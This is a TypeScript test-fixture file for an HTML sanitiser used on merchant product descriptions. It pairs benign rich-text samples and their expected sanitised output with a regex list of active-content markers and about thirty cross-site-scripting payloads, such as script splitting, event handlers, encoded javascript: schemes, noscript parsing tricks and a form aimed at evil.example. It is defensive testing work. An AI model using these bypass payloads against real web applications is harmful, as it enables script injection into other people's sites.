// Known ways to smuggle script through rich text, and rich text merchants really write; the
// sanitiser's tests run both in happy-dom and in Chromium.

/** Markers of active content; none may survive as markup. */
export const ACTIVE_MARKERS = [
  /<script/i,
  /<iframe/i,
  /<svg/i,
  /<object/i,
  /<embed/i,
  /<style/i,
  /<form/i,
  /\son[a-z]+\s*=/i,
  /javascript:/i,
  /vbscript:/i,
  /srcdoc/i,
]

/**
 * Each pair is a case name and its input; no expected output is stored, unlike in ORDINARY_HTML.
 * Spelling matters, so keep entities, missing spaces and odd nesting as they are. Cutting
 * `<script>x</script>` once out of the split case joins the rest into `<script>alert(1)</script>`.
 * `jav&#x09;ascript&#x3A;` does not match `/javascript:/i` as written, but the HTML parser decodes
 * it to a tab and a colon, and URL parsing drops the tab, leaving `javascript:`. In the noscript
 * case, a parser with scripting on ends the element at the `</noscript>` inside the title, so the
 * img becomes a real element; with scripting off it stays attribute text.
 */
export const HOSTILE_HTML: readonly [string, string][] = [
  ['script in a paragraph', '<p>Hi<script>alert(1)</script> there</p>'],
  ['mixed-case script', '<ScRiPt type="text/javascript" src="x.js">a()</sCrIpT >ok'],
  ['script split by an inner script', '<scr<script>x</script>ipt>alert(1)</script>'],
  ['svg onload after a slash', '<svg/onload=alert(1)>ok'],
  ['script inside svg', '<svg><script>alert(1)</script></svg>ok'],
  ['math with a link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>ok'],
  ['image error handler', '<img src=x onerror=alert(1)>'],
  ['handler glued to the previous value', '<img src="a.png"onerror="alert(1)">'],
  ['handler after a slash', '<img/onerror=alert(1) src="a.png">'],
  ['unquoted href', '<a href=javascript:alert(1)>x</a>'],
  ['entity-encoded scheme', '<a href="&#106;avascript:alert(1)">x</a>'],
  ['hex entities with tabs', '<a href="jav&#x09;ascript&#x3A;alert(1)">x</a>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>ok'],
  ['noscript hiding markup', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>ok'],
  ['template', '<template><img src=x onerror=alert(1)></template>ok'],
  ['form with controls', '<form action="https://evil.example"><input name="pw"><button formaction="javascript:x">Go</button></form>ok'],
  ['style url', '<p style="background:url(javascript:alert(1))">t</p>'],
  ['style expression', '<p style="width:expression(alert(1))">t</p>'],
  ['svg data picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">ok'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:x">ok'],
  ['conditional comment', '<!--[if IE]><script>alert(1)</script><![endif]-->ok'],
  ['film with script sources', '<video src="javascript:alert(1)" poster="javascript:alert(2)"><source src="jav&#x09;ascript:alert(3)"></video>'],
  ['film source of an HTML data URL', '<video><source src="data:text/html,<script>alert(1)</script>"></video>'],
  ['sound error handler', '<audio src=x onerror=alert(1)>'],
  ['style url with a reference in the scheme', '<p style="background:url(&#106;avascript:alert(1))">t</p>'],
  ['style url closed early', `<p style="background:url('https://a.example/x.png') url(javascript:alert(1))">t</p>`],
  ['handler glued to a class', '<p class="a"onclick="alert(1)">t</p>'],
  ['markup in a mail link', '<a href="mailto:x@example.com?body=<script>alert(1)</script>">m</a>'],
]

/** Rich text operators really write; it must come through with its markup. */
export const BENIGN_HTML =
  '<h3>Product notes</h3><p>Soft <b>cotton</b>, <i>machine washable</i>.</p><img src="https://files.example.com/a.png" alt="a"><a href="https://www.example.com/size">Sizes</a>'

/**
 * Product descriptions as merchants write them, and what the sanitiser gives back: the same
 * elements, addresses and declarations (styles rewritten as "property:value" joined by ";").
 */
export const ORDINARY_HTML: readonly [name: string, input: string, output: string][] = [
  [
    'a description with pictures',
    '<div class="desc"><p style="text-align: center;"><img src="https://cdn.example.com/p/1.jpg" alt="front" style="max-width:100%;height:auto;display:block"><img src="/static/p/2.webp" alt="side"></p><p>Soft <strong>cotton</strong>, 2&nbsp;sizes.</p></div>',
    '<div class="desc"><p style="text-align:center"><img src="https://cdn.example.com/p/1.jpg" alt="front" style="max-width:100%;height:auto;display:block"><img src="/static/p/2.webp" alt="side"></p><p>Soft <strong>cotton</strong>, 2&nbsp;sizes.</p></div>',
  ],
  [
    'a film with a poster and its sources',
    '<video controls poster="https://cdn.example.com/v/1.jpg" width="320" playsinline><source src="https://cdn.example.com/v/1.webm" type="video/webm"><source src="/media/1.mp4" type="video/mp4">This phone cannot play the film.</video>',
    '<video controls="" poster="https://cdn.example.com/v/1.jpg" width="320" playsinline=""><source src="https://cdn.example.com/v/1.webm" type="video/webm"><source src="/media/1.mp4" type="video/mp4">This phone cannot play the film.</video>',
  ],
  [
    'a silent film that starts by itself',
    '<video autoplay muted loop playsinline src="https://cdn.example.com/v/loop.mp4"></video>',
    '<video autoplay="" muted="" loop="" playsinline="" src="https://cdn.example.com/v/loop.mp4"></video>',
  ],
  ['a sound clip', '<audio controls src="/media/jingle.mp3"></audio>', '<audio controls="" src="/media/jingle.mp3"></audio>'],
  [
    'a styled banner',
    `<div class="promo-banner" style="display: flex; justify-content: space-between; align-items: center; padding: 12px; background: #e93323 url('/static/b/bg.png') no-repeat center / cover; border-radius: 8px"><span style="transform: rotate(-5deg); font-weight: bold; color: #fff">双十一</span><span style="flex: 1; text-align: right; background-image: url(/static/b/tag.png)">满100减10</span></div>`,
    `<div class="promo-banner" style="display:flex;justify-content:space-between;align-items:center;padding:12px;background:#e93323 url('/static/b/bg.png') no-repeat center / cover;border-radius:8px"><span style="transform:rotate(-5deg);font-weight:bold;color:#fff">双十一</span><span style="flex:1;text-align:right;background-image:url(/static/b/tag.png)">满100减10</span></div>`,
  ],
  [
    'phone and mail links',
    '<p>Call <a href="tel:+959123456789">09 123 456 789</a> or write to <a href="mailto:shop@example.com?subject=Order">us</a>.</p>',
    '<p>Call <a href="tel:+959123456789">09 123 456 789</a> or write to <a href="mailto:shop@example.com?subject=Order">us</a>.</p>',
  ],
  [
    'a link opening outside',
    '<p><a href="https://www.example.com/size?cm=1&amp;in=0" target="_blank">Size chart</a></p>',
    '<p><a href="https://www.example.com/size?cm=1&amp;in=0" target="_blank" rel="noopener noreferrer">Size chart</a></p>',
  ],
  [
    'a size table',
    '<table border="1" cellpadding="4" style="width:100%;border-collapse:collapse"><tbody><tr><th colspan="2">Size</th></tr><tr><td>S</td><td>M</td></tr></tbody></table>',
    '<table border="1" cellpadding="4" style="width:100%;border-collapse:collapse"><tbody><tr><th colspan="2">Size</th></tr><tr><td>S</td><td>M</td></tr></tbody></table>',
  ],
]
